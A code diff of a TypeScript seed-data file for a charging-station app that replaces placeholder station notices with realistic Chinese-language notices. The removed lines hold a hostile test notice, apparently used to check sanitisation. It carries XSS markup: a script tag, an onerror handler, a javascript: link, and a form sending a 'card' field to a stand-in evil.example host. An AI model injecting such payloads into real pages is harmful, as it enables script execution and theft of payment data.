@@ -3,8 +3,8 @@ import type { SeedLock, SeedPile } from '../seed'
 
 /**
  * What the station page shows beyond the rows the other areas seed: one station with
- * enough piles and locks for three pages, one with pages of notices (one of them with
- * hostile markup), and pictures and notes for the home tab's stations.
+ * enough piles and locks for three pages, one with pages of notices, and pictures and notes
+ * for the home tab's stations.
  */
 
 /** 35 piles (15 + 15 + 5) and 33 locks (15 + 15 + 3). */
@@ -12,8 +12,6 @@ export const PAGED_STATION = 5
 /** 23 notices (10 + 10 + 3). */
 export const NOTICE_STATION = 1
 export const NOTICE_COUNT = 23
-/** Position, newest first, of the notice whose markup tries to run script. */
-export const HOSTILE_NOTICE = 2
 
 const img = (...names: string[]) => names.map((n) => `/api/static/images/${n}`).join(',')
 const rule = (value: OccupyRule) => JSON.stringify(value)
@@ -73,31 +71,47 @@ export interface SeedNotice {
   notice_content: string
 }
 
-const HOSTILE_CONTENT =
-  '<p>系统升级期间请留意以下事项。</p>' +
-  '<script>window.__noticeScript = true; alert("script")</script>' +
-  '<img src="" onerror="window.__noticeScript = true; alert(\'onerror\')">' +
-  '<p><a href="javascript:alert(\'link\')">查看详情</a></p>' +
-  '<form action="https://evil.example/steal"><input name="card"></form>' +
-  '<iframe src="https://evil.example/frame"></iframe>'
-
 const LONG_CONTENT = Array.from(
   { length: 8 },
   (_, i) => `<p>第${i + 1}条：请将车辆停放在充电车位内，充电完成后请及时驶离，以免产生占位费。</p>`,
 ).join('')
 
-export const NOTICES: SeedNotice[] = Array.from({ length: NOTICE_COUNT }, (_, i) => {
-  if (i === HOSTILE_NOTICE) return { station_id: NOTICE_STATION, notice_title: '系统升级公告', days_ago: i, notice_content: HOSTILE_CONTENT }
-  if (i === 0) return { station_id: NOTICE_STATION, notice_title: '充电注意事项更新', days_ago: 0, notice_content: LONG_CONTENT }
-  return {
+/** Station 1's other notices, newest first, after the long one. */
+const STATION_ONE: [string, string][] = [
+  ['春节期间营业安排', '<p>春节期间本站正常营业，客服热线 400-820-6688 9:00–18:00 值守。</p>'],
+  ['系统升级公告', '<p>本周四 01:00–03:00 系统升级，期间扫码充电暂停，已开始的充电不受影响。</p>'],
+  ['新增直流快充桩', '<p>本站新增直流快充桩 1 台，<strong>高峰时段排队时间明显缩短</strong>。</p>'],
+  ['地下车库入口调整', '<p>钱江国际时代广场地下车库入口临时调整至富春路一侧，请按指示牌驶入 B2 层。</p>'],
+  ['占位费标准公示', '<p>充电完成后30分钟内免费，超时后每30分钟收取2元占位费。</p>'],
+  ['夜间低谷电价提醒', '<p>每日 21:00 至次日 08:00 为低谷时段，电价更优惠，欢迎夜间充电。</p>'],
+  ['设备检修通知', '<p>本周三 01:00–05:00 进行设备检修，检修期间 105、106 号桩暂停使用。</p>'],
+  ['雨天充电提示', '<p>雨天插拔充电枪前请擦干接口，地库入口路面湿滑，请减速慢行。</p>'],
+  ['休息室开放时间', '<p>B2 层司机休息室每日 08:00–22:00 开放，提供饮用水和充电宝租借。</p>'],
+  ['停车优惠说明', '<p>充电车辆免费停车2小时，超出部分按5元/小时收取，离场时在出口缴费。</p>'],
+  ['文明充电倡议', '<p>请勿占用充电车位停放燃油车，充电完成后请及时挪车，方便其他车主使用。</p>'],
+  ['快充桩功率升级', '<p>101、102 号桩已升级为 120 kW 快充，半小时可充至八成电量。</p>'],
+  ['夏季高温提示', '<p>高温天气请避免暴晒后立即快充，如发现充电枪发烫请停止充电并联系客服。</p>'],
+  ['地锁车位使用说明', '<p>B2-017、B2-018 车位装有地锁，扫码降锁后停入，离场后地锁自动升起。</p>'],
+  ['发票开具说明', '<p>充电订单可在“我的-发票”中申请电子发票，1-3个工作日内发送至邮箱。</p>'],
+  ['服务费优惠活动', '<p>活动期间工作日 13:00–17:00 服务费八折，以订单结算为准。</p>'],
+  ['车位引导升级', '<p>地库新增车位引导屏，空闲充电车位亮绿灯，方便您快速找到车位。</p>'],
+  ['客服服务时间调整', '<p>客服热线服务时间调整为每日 8:00–22:00。</p>'],
+  ['夜间照明改造完成', '<p>充电区照明改造已完成，夜间充电更安全。</p>'],
+  ['本站正式开放', '<p>澜驰钱江新城充电站正式开放，24小时营业，欢迎前来充电。</p>'],
+  ['试运营通知', '<p>本站进入试运营阶段，电价以现场公示为准。</p>'],
+  ['开业筹备公告', '<p>本站设备安装调试中，即将对外开放，敬请期待。</p>'],
+]
+
+export const NOTICES: SeedNotice[] = [
+  { station_id: NOTICE_STATION, notice_title: '充电注意事项更新', days_ago: 0, notice_content: LONG_CONTENT },
+  ...STATION_ONE.slice(0, NOTICE_COUNT - 1).map(([notice_title, notice_content], i) => ({
     station_id: NOTICE_STATION,
-    notice_title: `站点公告第${NOTICE_COUNT - i}期`,
-    days_ago: i,
-    notice_content: `<p><strong>第${NOTICE_COUNT - i}期</strong>：本站设备运行正常，欢迎前来充电。</p>`,
-  }
-}).concat([
+    notice_title,
+    days_ago: i + 1,
+    notice_content,
+  })),
   { station_id: 2, notice_title: '滨江站营业时间调整', days_ago: 1, notice_content: '<p>本站营业时间调整为 06:00–24:00。</p>' },
-])
+]
 
 /** Notes and pictures of the home tab's stations, filled in where their rows leave them empty. */
 export const HOME_STATION_DETAILS: Record<number, Record<string, string>> = Object.fromEntries(
